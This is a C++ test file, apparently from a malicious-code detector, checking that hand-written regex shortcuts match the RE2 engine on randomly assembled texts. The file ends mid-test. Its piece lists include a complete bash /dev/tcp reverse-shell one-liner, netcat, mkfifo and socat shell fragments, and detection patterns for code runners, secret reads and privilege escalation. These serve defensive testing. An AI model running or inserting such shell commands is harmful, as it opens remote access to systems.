// The hand-written searches must find exactly what the engine finds for
// their patterns, match for match, on texts made to trip them: pieces of
// each pattern's shape thrown together at random, cut anywhere.
#include "detect/shortcuts.h"

#include <gtest/gtest.h>

#include <random>
#include <re2/re2.h>
#include <string>
#include <vector>

#include "detect/hexname.h"
#include "detect/secretread.h"
#include "detect/tables/detect_patterns.h"
#include "platform/screen.h"

namespace detect {
namespace {

using platform::Regex;

// The runners the input-exec rule follows in JavaScript and Python, as
// gaps_rules.cpp spells them.
constexpr std::string_view kSinkJSText =
    R"re((?:^|[^.\w$>:])(?:eval|execSync|execFileSync|exec|execFile|spawnSync|spawn|Function|runInNewContext|runInThisContext)\s*\()re";
// Both runner patterns must equal, character for character, the text their shortcut was made for,
// or EachIsTakenForItsOwnPattern fails. The byte before a bare name is part of the match: in
// ";eval(" it starts at the ";", while ".eval(" does not match. The dotted names use \b instead,
// so there nothing before the name is taken in.
constexpr std::string_view kSinkPyText =
    R"re((?:^|[^.\w$>:])(?:eval|exec)\s*\(|\b(?:os\.system|os\.popen|commands\.getoutput)\s*\(|\bsubprocess\.(?:run|call|check_call|check_output|Popen)\s*\()re";

// The chain readers' term, as assembled.cpp spells it.
constexpr std::string_view kTermText = R"re((?:"(?:[^"\\]|\\.)*"|'(?:[^'\\]|\\.)*'|[A-Za-z_$][A-Za-z0-9_$]*))re";

// A row for the searches that replace the engine outright. It is read twice: to check that the
// shortcut is taken for its pattern, and to compare both searches on the written texts and on
// random ones.
struct shaped {
  const char* name;
  std::string_view pattern;
  // Held by reference, so the shortcut must outlive the table; the pattern is likewise only a view
  // of text kept elsewhere.
  const platform::Shortcut& shortcut;
  std::vector<std::string> pieces;  // what its random texts are made of
  std::vector<std::string> texts;   // and cases written out
};

// Every byte once, in order: a class of bytes tested by their halves
// must take each one as the pattern does.
std::string everyByte() {
  std::string s;
  // The counter is an int because an unsigned char would wrap from 255 to 0 and never end the
  // loop. The first byte pushed is zero, which a std::string holds but a plain C literal would end
  // at.
  for (int c = 0; c < 256; ++c) s.push_back(static_cast<char>(c));
  return s;
}

// Runs written out, and one byte of each value inside a long run.
std::vector<std::string> base64Texts() {
  // The lengths 15, 16, 17 and 31 sit next to the 16 and 32 places that the searches test at a
  // time, where a run is most easily cut short or joined to its neighbour.
  std::vector<std::string> out = {
      "", "QUJDREVGR0hJSktMTU5P", "QUJDREVGR0hJSktMTU5", "/QUJDREVGR0hJSktMTU5P==", "//////////////////ab",
      "/a///////////////", "x QUJDREVGR0hJSktMTU5PUA=== y", "https://example.com/aGVsbG8gd29ybGQhISEh",
      std::string(15, ' ') + "QUJDREVGR0hJSktMTU5P", std::string(17, 'a') + " " + std::string(31, '/') + "b",
      std::string(100, 'x') + "." + std::string(15, 'y') + "." + std::string(16, 'z'), everyByte() + everyByte()};
  // Each text is 71 bytes: 20 letters, the byte under test at offset 20, then 50 letters. A byte
  // the pattern's class takes joins them into one run, any other splits them, so a byte put in the
  // wrong class moves a run's bounds and shows up in the spans.
  for (int c = 0; c < 256; ++c) out.push_back(std::string(20, 'A') + static_cast<char>(c) + std::string(50, 'A'));
  return out;
}

const std::vector<shaped>& all() {
  // Built on the first call and kept, so the tests that use it share one table, and it does not
  // depend on the order in which other files' globals are set up.
  static const std::vector<shaped> s = {
      {"base64 run", pat::kBase64Run, shortcut::kBase64Run,
       {"QUJD", "REVG", "abcdefgh", "/", "//", "+", "-", "_", "=", "==", "===", " ", "\n", "\"", ".", "\xE9", "0123",
        everyByte()},
       base64Texts()},
      {"hex escapes", pat::kHexRun, shortcut::kHexRun,
       {"\\x41", "\\x4", "\\xg1", "\\X41", "\\", "\\\\", "x", "41", "a", " ", "\\u0041"},
       {"", "\\x41\\x42\\x43", "\\x41\\x42\\x43\\x44", "\\\\x41\\x42\\x43\\x44\\x4", "a\\x41\\x42\\x43\\x4g\\x41\\x42\\x43\\x44"}},
      {"unicode escapes", pat::kUniRun, shortcut::kUniRun,
       {"\\u0041", "\\u004", "\\u00G1", "\\U0041", "\\", "\\\\", "u", "0041", "a", " ", "\\x41"},
       {"", "\\u0041\\u0042\\u0043", "\\u0041\\u0042\\u0043\\u0044\\u00", "\\u0041\\u0042\\u0043\\u0044\\u0045"}},
      {"character codes", pat::kCharRun, shortcut::kCharRun,
       {"1", "12", "123", "1234", "0x1", "0x41", "0X7f", "0x123", "0xg", ",", ", ", " ,", "\t", "\n", "\r\n", " ",
        "a", "_", "x", ";", "-", "(", "0", "9,", "0x7f,", "0XAE\t,", "65 ,", "0xbF, ", "1,2,3,4,5,6,", "e,", "z,"},
       {"", "1,2,3,4,5,6,7", "1,2,3,4,5,6,7,8", "a1,2,3,4,5,6,7,8", "1, 2 ,3,\n4,\t5 , 6,7,8,9x",
        "0x41,0x42,0x43,0x44,0x45,0x46,0x47,0x48", "1234,1,2,3,4,5,6,7,8", "1,2,3,4,5,6,7,8_,9",
        "[72, 101, 108, 108, 111, 44, 32, 119, 111, 114, 108, 100]", "1 ,\n2", "0x7f\t,1,2,3,4,5,6,7",
        "(0xAf ,0x1,0x2,0x3,0x4,0x5,0x6,0x7)", "x = 9\t\t,8,7,6,5,4,3,2;"}},
      {"escaped literal", pat::kEscapedLiteral, shortcut::kEscapedLiteral,
       {"\"", "'", "\\", "\\\"", "\\'", "\\\\", "\\n", "\n", "a", "bc", " ", "x\\x41", "`"},
       {"", "\"a\"", "\"a\\\"b\"", "\"unclosed\n'ok'", "'a\\\nb'", "\"\\\"\\\"\\\"", "'\\'", "\"\\\\\""}},
      {"chain term", kTermText, shortcut::kTerm,
       {"\"", "'", "\\", "\\\"", "\\'", "\\n", "\n", "a", "$b", "_c9", "9", " ", "+", ".", "\xE9"},
       {"", "a + \"b\" + 'c'", "x9 $y _z", "\"multi\nline\"", "\"\\\n\" rest", "'\\'' \"unclosed \\\" a b"}},
  };
  return s;
}

// A pattern, its shortcut and what its random texts are made of.
struct pieced {
  const char* name;
  std::string_view pattern;
  // A reference as in shaped: the shortcut has to outlive the row.
  const platform::Shortcut& shortcut;
  std::vector<std::string> pieces;
};

// Folds the ASCII letters alone and leaves other bytes, "\xE9" among them, as they are, whatever
// the locale. 'K' is 75, so 75 - 65 + 97 gives 107, which is 'k'.
std::string lowerASCII(std::string_view s) {
  std::string out(s);
  for (char& c : out)
    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c - 'A' + 'a');
  return out;
}

// Gives each match as its offset and length. Comparing these and not the matched text catches a
// search that finds the right words in the wrong place: "eval(" found at offset 4 is {4, 5}, and
// the same word at offset 20 is {20, 5}.
std::vector<std::pair<size_t, size_t>> spans(const Regex& re, std::string_view text) {
  std::vector<std::pair<size_t, size_t>> out;
  // The subtraction is only valid because the views handed out point into text itself and not into
  // a copy.
  re.ForEach(text, [&](std::string_view m) { out.emplace_back(m.data() - text.data(), m.size()); });
  return out;
}

// checked finds in t the spans engine finds, with the wide searches and
// with the narrow ones.
void expectSpansBothWays(const Regex& checked, const Regex& engine, const std::string& t) {
  // The width is a switch shared by the whole program and not a property of a Regex, so it is set
  // before each search, and the same objects serve both rounds.
  for (bool wide : {true, false}) {
    shortcut::UseWideSearches(wide);
    EXPECT_EQ(spans(checked, t), spans(engine, t)) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
  }
  // Turns the wide searches back on for whatever test runs next. The loop uses EXPECT, which does
  // not return, so this line is reached after a mismatch too.
  shortcut::UseWideSearches(true);
}

// Python's input without the request handler's own fields, its last
// alternative, as the input-exec rule cuts it.
const std::string& pyInputNoHandler() {
  // Kept in a static because the tables hold only a string_view of the result, which must stay
  // valid after the call returns.
  static const std::string text = [] {
    // Starts with the "|", so the cut removes the separator too. A "|" left at the end would add
    // an empty alternative, which matches everywhere.
    constexpr std::string_view kHandlerFields = R"re(|\bself\s*\.\s*(?:path|headers|rfile)\b)re";
    const std::string_view py = pat::kInputPy;
    // The cut goes by length alone, so if the pattern came to end in something else it would chop
    // unrelated text. It is an EXPECT because ASSERT cannot be used in a function that returns a
    // value.
    EXPECT_TRUE(py.ends_with(kHandlerFields));
    return std::string(py.substr(0, py.size() - kHandlerFields.size()));
  }();
  return text;
}

// The other tests depend on this one. A Regex takes a shortcut only for the exact pattern it was
// made for, and shortcut() tells whether it did. After a change to a pattern the comparisons below
// would no longer reach the hand-written search and could pass without testing it.
TEST(Shortcuts, EachIsTakenForItsOwnPattern) {
  for (const auto& s : all()) {
    // On failure the message prints the pattern's new digest in hex. Bring the search itself up to
    // date with the pattern before the digest, as the digest is what lets the search be used.
    EXPECT_TRUE(Regex(s.pattern, Regex::Mode::kLatin1, s.shortcut).shortcut())
        << s.name << ": the pattern changed; bring its search up to date (digest "
        << std::hex << platform::PatternDigest(s.pattern) << ")";
    // The opposite case: one more character in the pattern is enough for the shortcut to be
    // refused.
    EXPECT_FALSE(Regex(std::string(s.pattern) + "x", Regex::Mode::kLatin1, s.shortcut).shortcut()) << s.name;
  }
  // The patterns from here on have no row in all(), so each is named by hand, and a new shortcut
  // outside that table needs its own line here.
  EXPECT_TRUE(Regex(pat::kRevShellAny, Regex::Mode::kLatin1, shortcut::kRevShellAny).shortcut());
  EXPECT_TRUE(Regex(pat::kEmbeddedConst, Regex::Mode::kLatin1, shortcut::kEmbeddedConst).shortcut());
  EXPECT_TRUE(Regex(pat::kHexKey, Regex::Mode::kLatin1, shortcut::kHexKey).shortcut());
  EXPECT_TRUE(Regex(pat::kAssign, Regex::Mode::kLatin1, shortcut::kAssign).shortcut());
  EXPECT_TRUE(Regex(pat::kListAssign, Regex::Mode::kLatin1, shortcut::kListAssign).shortcut());
  EXPECT_TRUE(Regex(pat::kGateDecl, Regex::Mode::kLatin1, shortcut::kGateDecl).shortcut());
  EXPECT_TRUE(Regex(pat::kDecodeCall, Regex::Mode::kLatin1, shortcut::kDecodeCall).shortcut());
  EXPECT_TRUE(Regex(pat::kAliasCall, Regex::Mode::kLatin1, shortcut::kAliasCall).shortcut());
  // Asks the object the detector itself uses, where the lines around it build a new Regex from the
  // pattern's text.
  EXPECT_TRUE(decodeCallPattern().shortcut());
  EXPECT_TRUE(Regex(pat::kHexNameLiteral, Regex::Mode::kLatin1, shortcut::kHexNameLiteral).shortcut());
  EXPECT_TRUE(Regex(pat::kKeyPin, Regex::Mode::kLatin1, shortcut::kKeyPin).shortcut());
  EXPECT_TRUE(Regex(pat::kSSHKey, Regex::Mode::kLatin1, shortcut::kSSHKey).shortcut());
  EXPECT_TRUE(Regex(pat::kInputPHP, Regex::Mode::kLatin1, shortcut::kInputPHP).shortcut());
  EXPECT_TRUE(Regex(pat::kInputJS, Regex::Mode::kLatin1, shortcut::kInputJS).shortcut());
  EXPECT_TRUE(Regex(pat::kInputPy, Regex::Mode::kLatin1, shortcut::kInputPy).shortcut());
  // Cutting off the last alternative makes a different pattern text, so this one has a shortcut of
  // its own and cannot borrow the one for kInputPy.
  EXPECT_TRUE(Regex(pyInputNoHandler(), Regex::Mode::kLatin1, shortcut::kInputPyNoHandler).shortcut());
  EXPECT_TRUE(Regex(kSinkJSText, Regex::Mode::kLatin1, shortcut::kSinkJS).shortcut());
  EXPECT_TRUE(Regex(kSinkPyText, Regex::Mode::kLatin1, shortcut::kSinkPy).shortcut());
  EXPECT_TRUE(Regex(pat::kGrant, Regex::Mode::kLatin1, shortcut::kGrant).shortcut());
  EXPECT_TRUE(Regex(pat::kPrivField, Regex::Mode::kLatin1, shortcut::kPrivField).shortcut());
  EXPECT_TRUE(Regex(pat::kSecretSource, Regex::Mode::kLatin1, shortcut::kSecretSource).shortcut());
  EXPECT_TRUE(Regex(pat::kFetchSite, Regex::Mode::kLatin1, shortcut::kFetchSite).shortcut());
  EXPECT_TRUE(Regex(pat::kIdentitySent, Regex::Mode::kLatin1, shortcut::kIdentitySent).shortcut());
  EXPECT_TRUE(Regex(pat::kLoopUnbounded, Regex::Mode::kLatin1, shortcut::kLoopUnbounded).shortcut());
}

// The pieces of assignments in the languages whose input is followed:
// declaration words run into names, sigils, subscripts, every operator an
// assignment's "=" can be mistaken for, and values that cannot start one.
std::vector<std::string> assignPieces() {
  // Pieces are joined with nothing between them, so they must bring their own spaces. "my ", "$",
  // "x", "=" and "'s'" make an assignment, while "=" followed by ">" makes an arrow out of two
  // harmless pieces. The subscripts of 80 and 81 bytes, and the brackets of 200 and 201, stand on
  // either side of a length limit, where a count that is off by one shows.
  return {"my ", "our", "local\t", "var ", "let", "const  ", "list", "mylist", "$", "@", "%", "x", "a_1", "_",
          "9", "[", "]", "[i]", "(", ")", "{", "}", ";", ",", ", ", " ", "\n", "\t", "\r", "\f", "=", "==", ".=",
          ":=", "=>", "=~", ">", "~", ".", ":", "$_GET['q']", "'s'", "\"v\"", "f(x)", "\xE9",
          // subscripts and bracketed targets at their length limits
          "[" + std::string(80, 'k') + "]", "[" + std::string(81, 'k') + "]", "(" + std::string(200, 'p') + ")",
          "{" + std::string(201, 'p') + "}", "[a, b]", "(x)", "{}"};
}

// The pieces of a JavaScript program's outside input: the objects read,
// what is read of them, run into other words.
std::vector<std::string> jsInputPieces() {
  // "req", "." and "query" make a read, and an "x" drawn just before them spoils the word's start.
  // The "\v" matters: C's isspace counts it as white space and RE2's \s does not, so a search that
  // uses the wrong class differs from the engine here.
  return {"req", "request", "requests", "xreq", "_req", "ctx", "event", "events", "location", "searchParams",
          "$req", ".", " . ", "\n.", ".\t", "query", "body", "params", "headers", "cookies", "request", ".body",
          "search", "hash", "get", "(", " (", ".on", ".once", "on", "'", "\"", "data", "message", "queryStringParameters",
          "pathParameters", " ", "\n", "x", "_", "\v", "req.query", "ctx.request.body", ".on('data'"};
}

// The pieces of runners' calls in both languages, the bytes that may and
// may not stand before their names, and names run into others.
std::vector<std::string> sinkPieces() {
  // "\xE9" is a single character in Latin-1 mode and not a word character to RE2, so it may stand
  // before a runner's name: followed by "eval" and "(" it begins a match. It is also negative
  // where char is signed, which catches a table or comparison that forgets the cast.
  return {"eval", "exec", "execSync", "execFile", "execFileSync", "spawn", "spawnSync", "Function", "runInNewContext",
          "runInThisContext", "runIn", "evaluate", "os.system", "os.popen", "os", ".", "commands.getoutput",
          "subprocess.", "subprocess.run", "check_output", "Popen", "call", "xeval", "_exec", "(", " (", "\t(", " ",
          "\n", ";", "=", ".", "$", ">", ":", "x", "9", "\xE9", "new Function(", "child.exec(", "os . system("};
}

// The pieces of Python's outside input: the objects read, what is read of
// them, run into other words.
std::vector<std::string> pyInputPieces() {
  // Random joining seldom builds a long read such as "os.environ['HTTP_A'" from its parts, so some
  // are given whole. Near misses such as "self.path_x" and "recvx(" begin like a real read and
  // differ only at the end.
  return {"request", "requests", "xrequest", "cgi", "os", "xos", "self", "myself", ".", " . ", "\n.", ".\t",
          "args", "form", "json", "GET", "get_json", "FieldStorage", "environ", "get", "[", "(", " (", "'", "\"",
          "QUERY_STRING", "HTTP_X", "REQUEST_URI", "recv", "recvfrom", "path", "headers", "rfile", " ", "\n", "x",
          "_", "\v", "sock.recv(", "os.environ['HTTP_A'", "request.form",
          // the names read for something else, and the words after them cut short
          "self.assertEqual(", "self.path_x", "self . headers", "os.path.join(", "request.param", "recvx(",
          "recvfrom (", "os.environ.get(", "os.environ [", "os.environ.copy()", "'QUERY_STRING", "\"HTTP_", "HTTP_",
          "cgi.FieldStorage(", "cgi.Field", "get_json", "GETX", "data_", ".recvfromx("};
}

// The remote-shell one-liners, netcat's spelled in every case and run
// into other words.
std::vector<std::string> revShellPieces() {
  // "func " and "sync" have "nc" inside a longer word, and netcat's own name comes in several
  // cases, so both the word's start and the folding of case are tried.
  return {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "sh -i", "nc ", "ncat.exe ", "NC.EXE\t", "Nc", "nC", "nc",
          "ncat", "NCAT", "func ", "sync", "-e ", "-c ", "-E ", "cmd", "CMD.exe", "/bin/sh", "sh", "bash", " ",
          "\t", "\n", "\r", "\f", "\v", "x", "_", "|", ";", "socat ", "exec:'/bin/bash'", "mkfifo /tmp/f",
          "| nc 1 2", "<&3 >&3", "<& %d >& %d", "open(STDIN, \">&", "os.dup2(s.fileno(),0) pty.spawn",
          "fsockopen(", "shell_exec('sh", "TCPSocket.new(", "system(c", "9 0>&1", "/dev/udp/h/53", ".", "a"};
}

// Decoding calls in their languages, their words run into others.
std::vector<std::string> decodePieces() {
  // Shared by three tests with random texts. Changing the list changes the texts all of them draw,
  // and with them the counts of matches they require. The scraps of two and three letters begin
  // like a real call and then stop, which draws a search by first bytes to places the engine
  // refuses.
  return {"Buffer", ".from(", "atob(", "b64decode(", "urlsafe_", "b85decode", "decodestring", "zlib", "lzma",
          ".decompress(", "codecs", ".decode(", "bytes", ".fromhex(", "unhexlify(", "a2b_hex(", "marshal.loads(",
          ".decrypt(", ". decrypt (", "decrypt", ". DecodeString(", "gzinflate(", "str_rot13(", "hex2bin(", "Base64", ".decode64", "Zlib::Inflate.inflate",
          ".unpack1('m')", "FromBase64String(", "String.fromCharCode(", "base64", "\t-d", " --decode", "xxd", " -r",
          "xz", "zstd", "bzip2", "gzip", " -cd", " -d", "zcat", "bzcat", "openssl", " enc", " ", "\n", "x", ".", "_",
          "\xE9", "9", "\f", "\r", "xzcat", "xzc", "xzy", "at", "st", "de", "co", "by", ".D", ".u", ".d", "cat",
          "bz2", "bz2.decompress(", "xxd", "xz -", "-", "Dec", "unp", "dec", "sta", "con", "ope"};
}

// The decoding-call pattern of the hex-name detector, as it builds it.
const std::string& hexNameCallText() {
  // Read back from the detector's compiled pattern, so the test follows it when it changes. The
  // static copy keeps the text alive for the string_view in the table of cases.
  static const std::string text = decodeCallPattern().re().pattern();
  return text;
}

// A pattern with a check finds what it finds without one, groups and all,
// on texts that come close to its values, and from inside a text too.
TEST(Shortcuts, ChecksNeverHideAMatch) {
  // Compares matches with their groups, where most tests here compare spans alone. Each case gets
  // 20000 random texts, and each text is searched whole and from a third of the way in.
  const pieced cases[] = {
      {"embedded constant", pat::kEmbeddedConst, shortcut::kEmbeddedConst,
       {"public_key = ", "ROOT_CERT: str = ", "verifyKey=", "b", "u8", "B", "U8", "R", "u", "=", ":", "\"", "'", "`", "MIIBIjANBgkqhkiG9w0BAQEF",
        "AAOCAQ8AMIIBCgKCAQEA", "+/=", " ", "\n", "\t", ",", "x"}},
      {"hex key", pat::kHexKey, shortcut::kHexKey,
       {"fingerprint = ", "pin: ", "KEY=", "r", "\"", "'", "`", "0123456789abcdef", "DEADBEEFcafe0000", std::string(62, 'a'), std::string(64, 'F'), "ab:",
        "cd:", ":", " ", "\n", "g"}},
      {"assignment", pat::kAssign, shortcut::kAssign, assignPieces()},
      {"list assignment", pat::kListAssign, shortcut::kListAssign, assignPieces()},
      {"decoding call", pat::kDecodeCall, shortcut::kDecodeCall, decodePieces()},
      {"string constant", pat::kGateDecl, shortcut::kGateDecl,
       {"#", "# ", "#\t", "define", "#define ", " \t", "const", "static ", "final", "readonly", "constexpr",
        "unsigned", "char", "*", "K", "KEY_1", "_x", "9", "[", "]", "[16]", "[ ]", ":", ": str", "=", " = ", "\"",
        "\"abcd\"", "\"magic-word\"", "\"ab\"", ";", "\n", " ", "x", "(", std::string(70, 'a')}},
      {"fetch by another name", pat::kAliasCall, shortcut::kAliasCall,
       {"const ", "let", "var\t", "f", "$g", " ", "\n", "\t", "=", " = ", "window", "globalThis.", "self", "global",
        ".", " . ", "fetch", "Fetch", "xfetch", ".bind(", "this", ")", ";", ",", "[", "]", "[\"", "'", "`", "(",
        ".call(", "apply", "from ", "urllib", ".request", " import ", "urlopen", "urlretrieve", " as ", "u",
        "getattr(", "getattr (", "mod.sub", "\"get\"", "'post'", "\"urlopen\"", "_", "const f = fetch",
        "let g=window.fetch", "window['fetch'](", "fetch.apply(", "from urllib import urlopen as u",
        "getattr(m, 'get')("}},
      {"decoding call near a hex name", hexNameCallText(), shortcut::kHexNameCall,
       {"Buffer", "buffer", ".from(", " . ", "from", "(", ")", "\"hex\"", "'base64'", "\"hex'", "hex", "atob",
        "unhexlify", ".fromhex", "fromhex", "b64decode", "b16decode", "unescape", "hex2bin", "base64_decode",
        "decodeHex", "hexToString", "x", "_", " ", "\n", "\t", ",", "'", "\""}},
      {"quoted literal near a hex name", pat::kHexNameLiteral, shortcut::kHexNameLiteral,
       {"\"", "'", "`", "abcd", "QUJD", "7265", "+/", "/", "=", "==", "===", " ", "\n", "x", "-", "_", "\\",
        std::string(250, 'A'), std::string(253, 'z'), "\"bHM=\"", "'ls'", "`d2hvYW1p`"}},
      {"key pin", pat::kKeyPin, shortcut::kKeyPin,
       {"pin-sha256", "pin-sha256=\"", " = ", "sha256/", "xsha256/", "_pin-sha256=", "-", "Pin-Sha256=",
        "AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA=", "AAAAAAAAAAAAAAAAAAAAA", "+/", "=", "\"", " ", "\n", "x", "/"}},
      {"ssh key", pat::kSSHKey, shortcut::kSSHKey,
       {"ssh-rsa", "ssh-ed25519", "ssh-dss", "ssh-", "xssh-rsa", "_ssh-rsa", "ecdsa-sha2-nistp256", "ecdsa-sha2-nistp",
        "384", "sk-ssh-ed25519@openssh.com", "sk-ssh-ed25519@", "SSH-RSA", " ", "\t", "\n", "AAAA",
        "AAAAB3NzaC1yc2EAAAADAQAB", "=", "-", "x"}},
      {"php input", pat::kInputPHP, shortcut::kInputPHP,
       {"$_GET", "$_POST", "$_REQUEST", "$_COOKIE", "$_FILES", "$_SERVER", "[", " [ ", "'", "\"", "HTTP_",
        "QUERY_STRING", "REQUEST_URI", "PATH_INFO", "PHP_AUTH", "php://input", "php://", "getallheaders",
        "xgetallheaders", "apache_request_headers", "(", " (", "$HTTP_GET_VARS", "$HTTP_RAW_POST_VARS", "$HTTP_",
        "_VARS", "$", "_", "x", " ", "\n", "$_x"}},
      {"javascript input", pat::kInputJS, shortcut::kInputJS, jsInputPieces()},
      {"python input", pat::kInputPy, shortcut::kInputPy, pyInputPieces()},
      {"python input outside a handler", pyInputNoHandler(), shortcut::kInputPyNoHandler, pyInputPieces()},
      {"javascript runner", kSinkJSText, shortcut::kSinkJS, sinkPieces()},
      {"python runner", kSinkPyText, shortcut::kSinkPy, sinkPieces()},
      {"grant", pat::kGrant, shortcut::kGrant,
       {"PAM_SUCCESS", "AUTH_OK", "LOGIN_SUCCESS", "ACCESS_GRANTED", "AUTH_", "is", "is_", "m", "m_", "Is", "I",
        "authenticated", "Authenticated", "authorized", "Authed", "logged", "Logged_In", "loggedin", "isAdmin",
        "is_Admin", "Isadmin", "access_granted", "AccessGranted", " = ", "=", "true", "TRUE", "1", "0", "setuid",
        "setresuid(", "seteuid (", "setreuid(0", "pw_ok", "pwok", "pw", "x", "_", " ", "\n", "(", ";", ".",
        " m_authenticated = 1", " mIsAdmin=TRUE", " is_logged_in = true", " isAccess_Granted=1", "(is_Is_admin = 1"}},
      {"privilege field", pat::kPrivField, shortcut::kPrivField,
       {"->", ".", "-", ">", "is", "is_", "Is", "m", "m_", "admin", "Admin", "IsAdmin", "isAdmin", "super_user",
        "SuperUser", "Super", "privileged", "Privileged", "elevated", "Elevated", "uid", "gid", "euid", "suid",
        "fsuid", "fsgid", "e", "s", "fs", "cap_effective", "cap_bset", "cap_", " ", "\t", "=", "==", "!=", "+=",
        "|=", "t", "T", "1", "0", "~", "C", "x", "_", "\n", "9", "->is_admin = 1", ".uid = 0", "->fsgid=0",
        ".cap_effective = ~", ".IsAdmin=true", "->m_superuser |= T", "->suid = 0", ".euid=0", "->is_Privileged = 1",
        ".mElevated = t", ".isadmin = 1"}},
      {"endless loop", pat::kLoopUnbounded, shortcut::kLoopUnbounded,
       {"for", "for(", "for (;;)", "for(;;) {", "for ( i = 0 ; ; i++ )", "(", ")", ";", " ;", ";;", "{", "}", "{}",
        " ", "\t", "\n", "\r\n", "\r", "i", "x", "_", "9", "while", "while (true)", "while(1)", "while (!0)",
        "while ($true)", "while True:", "while 1:", "while true; do", "while :\n do", "until false; do", "loop",
        "loop {", "loop do", "xfor", "_while", "foreach", "untilx", "for ((i=0;;i++)) do", "for x in count():",
        "for i in range(10**18):", "for i in range(2 ** 64):", "for _ in itertools.count(1):",
        "for i in iter(int, 1):", "for i := 0; ; i++ {", "for ;; {", "i < Infinity", "i <= INT64_MAX",
        "math.MaxInt64", "Number.MAX_VALUE", "sys.maxsize", " in ", "range(", "**", ":", "do", "true", "1"}},
  };
  // The seed is fixed and the standard fixes this generator's output, so a failure comes back on
  // the next run. One generator serves all the cases in turn: a change to one case's pieces
  // changes the texts of those after it.
  std::mt19937 rng(5);
  for (const auto& c : cases) {
    // The two objects differ only in the shortcut. The plain one is the reference that the other
    // must agree with.
    const Regex checked(c.pattern, Regex::Mode::kLatin1, c.shortcut);
    const Regex engine(c.pattern, Regex::Mode::kLatin1);
    int matched = 0;
    for (int n = 0; n < 20000; ++n) {
      std::string t;
      // From 0 to 23 pieces, so the empty text is tried as well.
      const int parts = static_cast<int>(rng() % 24);
      for (int k = 0; k < parts; ++k) t += c.pieces[rng() % c.pieces.size()];
      const auto want = engine.FindAllSubmatch(t);
      // Adds 1 for each text with a match; the count is what shows at the end that the comparison
      // had something to compare.
      matched += !want.empty();
      ASSERT_EQ(checked.FindAllSubmatch(t), want) << c.name << " on \"" << t << "\"";
      // Match is checked apart from the list of matches, since a yes or no answer can come by
      // another path than finding them all.
      ASSERT_EQ(checked.Match(t), !want.empty()) << c.name << " on \"" << t << "\"";
      // From 3 bytes up, size / 3 is at least 1, so the tail really starts inside the text. The
      // bytes cut off still lie in memory just before the view, and a search that peeked behind
      // its start would see them and differ from the engine.
      if (t.size() > 2) {
        const std::string_view tail = std::string_view(t).substr(t.size() / 3);
        ASSERT_EQ(checked.FindAllSubmatch(tail), engine.FindAllSubmatch(tail)) << c.name << " on \"" << t << "\"";
      }
    }
    // Two searches that find nothing agree as well. If the pieces stopped forming matches, this
    // floor of 50 in 20000 would fail where the comparisons above would still pass.
    EXPECT_GT(matched, 50) << c.name;
  }
}

// A quoted hex value is found wherever its run falls among the blocks the
// wide search tests together: runs just under, at and over the least
// length, unclosed, unopened, and run on into hex bytes before them.
TEST(Shortcuts, HexKeyValuesAtBlockEdges) {
  const Regex checked(pat::kHexKey, Regex::Mode::kLatin1, shortcut::kHexKey);
  const Regex engine(pat::kHexKey, Regex::Mode::kLatin1);
  // The first three heads are a name, an operator and an opening quote in different styles. The
  // others put an "x" before the quote, leave out operator and quote, or start the value with a
  // hex pair of its own, which makes the run 3 bytes longer than len.
  const char* heads[] = {"key = \"", "PIN: b'", "cert=r`", "key = x\"", "key ", "fingerprint=\"ab:"};
  const char* ends[] = {"\"", "'", "`", "", "g\"", " \""};
  int matched = 0;
  // Makes 6 x 6 x 7 x 41 x 2 = 20664 texts, each searched wide and narrow. The 41 paddings carry
  // the value across every offset of a 32-byte block, and the lengths stand around 64 and 96,
  // where a run ends on a block's edge or one byte to either side.
  for (const char* head : heads)
    for (const char* end : ends)
      for (size_t len : {63, 64, 65, 95, 96, 97, 130})
        for (size_t pad = 0; pad <= 40; ++pad)
          for (const char* fill : {".", "a"}) {
            std::string hex;
            // The string has 23 characters, so k % 23 never reaches its closing zero. The last one
            // is the colon, which therefore turns up at places 22, 45, 68 and so on inside the
            // run.
            for (size_t k = 0; k < len; ++k) hex.push_back("0123456789abcdefABCDEF:"[k % 23]);
            // With "a" as the filler, the padding consists of hex digits that are also letters, so
            // it runs into the name before the value. With "." it stays apart from both.
            const std::string t = std::string(pad, fill[0]) + head + hex + end + std::string(pad % 7, fill[0]);
            // Asked once, outside the loop over widths, because the plain engine has no shortcut
            // for the switch to change.
            const bool want = engine.Match(t);
            matched += want;
            for (bool wide : {true, false}) {
              shortcut::UseWideSearches(wide);
              ASSERT_EQ(checked.Match(t), want) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
            }
          }
  // Back to the wide searches, for the tests that follow.
  shortcut::UseWideSearches(true);
  EXPECT_GT(matched, 1000);
}

// A list of character codes is found wherever its commas fall among the
// blocks the wide search tests together, whatever white space follows a
// comma before the next code; commas no code follows start none.
TEST(Shortcuts, CharacterCodesAtBlockEdges) {
  const Regex checked(pat::kCharRun, Regex::Mode::kLatin1, shortcut::kCharRun);
  const Regex engine(pat::kCharRun, Regex::Mode::kLatin1);
  // The first eight separators are a comma with different white space around it. The last four put
  // a letter or a second comma where the next code should start, so the list breaks there.
  const char* seps[] = {",", ", ", ",\n", ",\r\n", ", \t", ",\n\n", " ,  ", "\t,\n \n", ",x", ", y", ",\n\nz", ",,"};
  const char* codes[] = {"1", "65", "0x41", "0X7f", "255", "a"};
  int matched = 0;
  // Makes 12 x 6 x 3 x 41 = 8856 texts. As the padding grows from 0 to 40, each comma passes
  // through every place in a 32-byte block.
  for (const char* sep : seps)
    for (const char* code : codes)
      for (int count : {7, 8, 9})
        for (size_t pad = 0; pad <= 40; ++pad) {
          // Odd paddings are spaces and even ones are letters, so the list follows both kinds of
          // filler; the "(" added next keeps the letters from running into the first code.
          std::string t(pad, pad % 2 ? ' ' : 'q');
          t += "(";
          // The empty string for k = 0 keeps a separator from leading the list. The fourth code is
          // always 48, so a list of hex codes has a decimal one in it: "0x41,0x41,0x41,48,0x41"
          // and so on. With "a" as the code, 48 is the only number there is.
          for (int k = 0; k < count; ++k) t += std::string(k ? sep : "") + (k == 3 ? "48" : code);
          // Adds up to 4 commas with no code after them, which must neither lengthen the list nor
          // start another.
          t += std::string(pad % 5, ',');
          const auto want = spans(engine, t);
          matched += !want.empty();
          for (bool wide : {true, false}) {
            shortcut::UseWideSearches(wide);
            ASSERT_EQ(spans(checked, t), want) << (wide ? "wide" : "narrow") << " on \"" << t << "\"";
          }
        }
  shortcut::UseWideSearches(true);
